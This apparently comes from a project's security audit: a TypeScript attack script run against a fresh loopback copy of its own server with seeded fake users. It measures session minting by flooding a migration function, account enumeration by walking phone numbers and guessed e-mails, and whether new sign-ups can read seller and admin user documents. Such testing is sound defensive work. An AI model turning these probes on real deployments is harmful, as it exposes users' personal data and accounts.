// `npx tsx scripts/attack/accountLookups.ts [N]`: what a stranger learns from the account
// functions and the user documents of a fresh local server on loopback, with N calls per probe
// (default 100, at most 500). Prints the figures; changes nothing outside its temporary directory.
//
// 1. "getMigrationStatus" for one legacy number N times: sessions minted and the time taken.
// 2. One such session: which fields of the owner's user document it reads, and what its
//    account lookup names (e-mail, display name).
// 3. "getMigrationStatus" and "isUserExist" from one non-loopback address (called in-process, since
//    loopback itself is not counted per address): answers before the first refusal.
// 4. A fresh, unverified sign-up reading a verified seller's and the admin's user documents.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { startServer } from '../../server/app';
import { WebSocket } from 'ws';
import { LocalConnection } from '../../src/platform/local/connection';
import { createLocalDatabase } from '../../src/platform/local/LocalDatabase';

const n = Math.min(500, Math.max(1, Number(process.argv[2] ?? 100)));
const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'gearloft-attack-lookups-'));
const server = await startServer({ port: 0, host: '127.0.0.1', dataDir, quiet: true });
if (!/^http:\/\/(127\.0\.0\.1|localhost|\[::1\])[:/]/.test(server.url)) throw new Error(`not a loopback server: ${server.url}`);

const call = async (name: string, data: unknown, token?: string) => {
  const res = await fetch(`${server.url}/functions/${name}`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', ...(token ? { authorization: `Bearer ${token}` } : {}) },
    body: JSON.stringify({ data }),
  });
  return { status: res.status, body: (await res.json()) as { result?: Record<string, unknown>; error?: { status: string } } };
};

const readable = async (idToken: string, docPath: string): Promise<string[] | 'refused'> => {
  const conn = new LocalConnection({ baseUrl: server.url, WebSocketImpl: WebSocket as unknown as typeof globalThis.WebSocket });
  conn.setTokenProvider(async () => idToken);
  const db = createLocalDatabase(conn);
  try {
    const data = (await db.doc(docPath).get()).data();
    return Object.keys(data ?? {}).sort();
  } catch (e) {
    if ((e as { code?: string }).code === 'permission-denied') return 'refused';
    throw e;
  } finally {
    await db.terminate();
  }
};

const fields = (r: string[] | 'refused') => (r === 'refused' ? 'refused' : `${r.length} fields: ${r.join(', ')}`);

try {
  const auth = server.ctx.services.auth!;
  const docs = server.ctx.services.documents!;
  const legacyPhone = '+919812300001';
  const legacy = await auth.createUser({ phoneNumber: legacyPhone, displayName: 'Ravi Kumar' });
  await docs.set(`users/${legacy.uid}`, {
    name: 'Ravi Kumar',
    email: 'ravikumar@gmail.com',
    mobile: legacyPhone,
    accountType: 'not-verified',
    createdTime: '2021-03-04T05:06:07.000Z',
    location: 'Koramangala, Bengaluru',
    addressList: [{ line1: '12 Residency Road', city: 'Bengaluru', pin: '560025' }],
    isDealer: false,
  });

  // 1. Sessions minted for one number.
  const t0 = performance.now();
  const flood = Promise.all(Array.from({ length: n }, () => call('getMigrationStatus', { mobile: legacyPhone })));
  const h0 = performance.now();
  const health = await fetch(`${server.url}/healthz`);
  const healthMs = performance.now() - h0;
  const answers = await flood;
  const ms = performance.now() - t0;
  const minted = answers.filter((a) => typeof a.body.result?.customToken === 'string' && a.body.result.customToken !== '');
  const refused = answers.filter((a) => a.body.error?.status === 'RESOURCE_EXHAUSTED').length;
  console.log(`getMigrationStatus ×${n} for one number: ${minted.length} sessions minted, ${refused} refused (429), in ${ms.toFixed(0)} ms (${((minted.length / ms) * 1000).toFixed(0)} sessions/s)`);
  console.log(`  /healthz during it: ${health.status} in ${healthMs.toFixed(0)} ms`);
  console.log(`  the answer's keys: ${Object.keys(answers[0].body.result ?? {}).join(', ')}${answers[0].body.result?.maskedEmail ? ` (maskedEmail "${String(answers[0].body.result.maskedEmail)}")` : ''}`);

  // 2. What one restricted session reads.
  const token = String(minted[0]?.body.result?.customToken ?? '');
  const signIn = await fetch(`${server.url}/auth/signInWithCustomToken`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ token }) });
  const session = (await signIn.json()) as { idToken: string };
  console.log(`restricted session reads users/<owner>: ${fields(await readable(session.idToken, `users/${legacy.uid}`))}`);
  // The verification mail puts the recorded address on the account; then the account lookup names it.
  await fetch(`${server.url}/auth/sendEmailVerification`, { method: 'POST', headers: { 'content-type': 'application/json', authorization: `Bearer ${session.idToken}` }, body: '{}' });
  const lookup = (await (await fetch(`${server.url}/auth/lookup`, { method: 'POST', headers: { 'content-type': 'application/json', authorization: `Bearer ${session.idToken}` }, body: '{}' })).json()) as { user?: { email?: string; displayName?: string } };
  console.log(`restricted session's account lookup after a verification mail: email ${JSON.stringify(lookup.user?.email ?? null)}, name ${JSON.stringify(lookup.user?.displayName ?? null)}`);

  // 3. Per address, in-process with a documentation address (loopback is not counted per address).
  const functions = server.ctx.services.functions!;
  const asStranger = (name: string, data: unknown) =>
    (functions.call as (n: string, d: unknown, c: null, m: { address: string }) => Promise<unknown>)(name, data, null, { address: '203.0.113.77' }).then(
      () => 'ok',
      (e: { code?: string }) => e.code ?? 'error',
    );
  const walk: string[] = [];
  for (let i = 0; i < n; i++) walk.push(await asStranger('getMigrationStatus', { mobile: `+91981230${String(1000 + i).padStart(4, '0')}` }));
  console.log(`getMigrationStatus walking ${n} numbers from one address: ${walk.filter((r) => r === 'ok').length} answered, ${walk.filter((r) => r === 'resource-exhausted').length} refused`);
  const exist: string[] = [];
  for (let i = 0; i < n; i++) exist.push(await asStranger('isUserExist', { email: `guess${i}@gmail.com`, mobile: null }));
  console.log(`isUserExist ×${n} signed out from one address: ${exist.filter((r) => r === 'ok').length} answered, ${exist.filter((r) => r === 'resource-exhausted').length} refused`);

  // 4. A fresh sign-up reading other accounts.
  const seller = await auth.createUser({ email: 'seller@example.com', password: 'secret123' });
  await docs.set(`users/${seller.uid}`, {
    name: 'Priya Motors',
    email: 'seller@example.com',
    mobile: '+919812300002',
    accountType: 'VERIFIED',
    createdTime: '2022-01-01T00:00:00.000Z',
    location: 'Pune',
    addressList: [{ line1: '4 MG Road', city: 'Pune' }],
    persona: 'private',
    migrationVersion: '1',
    photo: null,
    isDealer: false,
  });
  const admin = await auth.createUser({ email: 'boss@example.com', password: 'secret123' });
  await auth.setCustomClaims(admin.uid, { admin: true });
  await docs.set(`users/${admin.uid}`, { name: 'Boss', email: 'boss@example.com', mobile: '+919812300003', accountType: 'VERIFIED', userType: 'admin' });
  const fresh = await auth.createUser({ email: 'fresh@example.com', password: 'secret123' });
  const freshToken = (await auth.signInAs(fresh.uid)).idToken;
  console.log(`fresh sign-up reads users/<verified seller>: ${fields(await readable(freshToken, `users/${seller.uid}`))}`);
  console.log(`fresh sign-up reads users/<admin>: ${fields(await readable(freshToken, `users/${admin.uid}`))}`);
  // Kept in step after the commit: wait for the projection to land.
  for (let i = 0; i < 50 && !(await docs.get(`publicProfiles/${seller.uid}`).catch(() => ({ exists: false }))).exists; i++) await new Promise((r) => setTimeout(r, 20));
  const profile = await readable(freshToken, `publicProfiles/${seller.uid}`).catch(() => 'refused' as const);
  console.log(`fresh sign-up reads publicProfiles/<verified seller>: ${fields(profile)}`);
} finally {
  await server.close();
  fs.rmSync(dataDir, { recursive: true, force: true });
}
